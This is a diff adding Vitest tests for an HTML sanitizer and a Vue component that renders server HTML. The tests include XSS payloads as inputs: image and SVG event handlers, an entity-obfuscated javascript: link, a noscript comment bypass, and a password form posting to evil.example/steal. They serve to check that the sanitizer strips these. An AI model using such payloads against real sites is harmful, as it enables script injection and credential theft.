@@ -1,10 +1,10 @@
 // @vitest-environment jsdom
-import { createApp, nextTick } from 'vue';
+import { createApp, h, nextTick, ref } from 'vue';
 import { afterEach, describe, expect, it } from 'vitest';
 import { SERVICES } from '../app/services';
 import { fakeWorld } from '../testing/fakes';
 import ServerHtml from '../templates/ServerHtml.vue';
-import { linkTarget, renderHtml } from './html';
+import { linkTarget, renderFragment, renderHtml } from './html';
 
 /** The sanitized fragment as a tree, to ask what survived. */
 function rendered(html: string): HTMLElement {
@@ -102,6 +102,31 @@ describe('renderHtml', () => {
   });
 });
 
+describe('renderFragment', () => {
+  const box = (html: unknown) => {
+    const el = document.createElement('div');
+    el.append(renderFragment(html));
+    return el.innerHTML;
+  };
+  it.each([
+    ['an image error handler', '<img src=x onerror=alert(1)//>'],
+    ['an svg load handler', '<svg><g/onload=alert(2)//<p>'],
+    ['a javascript: link hidden by an entity tab', '<a href="jav&#x09;ascript:alert(5)">x</a>'],
+    ['a handler smuggled through a noscript comment', '<b><noscript><!-- </noscript><img src=x onerror=alert(7) --></noscript>'],
+    ['a password form', '<form action="https://evil.example/steal"><input type="password"><button>Log in</button></form>'],
+    ['a select with its texts', '<p>keep</p><select name="s"><option>one</option></select>'],
+    ['a style sheet', '<p>x</p><style>body{display:none}</style>'],
+    ['a link', '<p>More on <a href="https://www.example.org/blog">our blog</a>.</p>'],
+    ['a template holding a handler', '<template><img src=x onerror=alert(8)></template><p>t</p>'],
+  ])('gives the same tree as the sanitized text for %s', (_name, payload) => {
+    expect(box(payload)).toBe(renderHtml(payload));
+  });
+
+  it.each([[undefined], [null], [42], [{}], ['']])('renders %j as nothing', (value) => {
+    expect(box(value)).toBe('');
+  });
+});
+
 describe('linkTarget', () => {
   it.each([
     ['https://www.example.org/a?b=1', { url: 'https://www.example.org/a?b=1', system: false }],
@@ -150,6 +175,20 @@ describe('ServerHtml', () => {
     root.querySelector('p')!.dispatchEvent(event);
     expect(event.defaultPrevented).toBe(false);
     expect(w.browserOpened).toEqual([]);
+  });
+
+  it('follows a new text, sanitized too', async () => {
+    const w = await fakeWorld();
+    host = document.createElement('div');
+    document.body.append(host);
+    const html = ref('<p>one</p>');
+    // A parent whose text changes, as a screen's reply arrives after the first draw.
+    createApp(() => h(ServerHtml, { html: html.value })).provide(SERVICES, w.services).mount(host);
+    await nextTick();
+    html.value = '<p>two</p><img src=x onerror=alert(1)//>';
+    await nextTick();
+    await nextTick();
+    expect(host.querySelector('.server-html')?.innerHTML).toBe('<p>two</p><img src="x">');
   });
 
   it('shows the sanitized fragment', async () => {
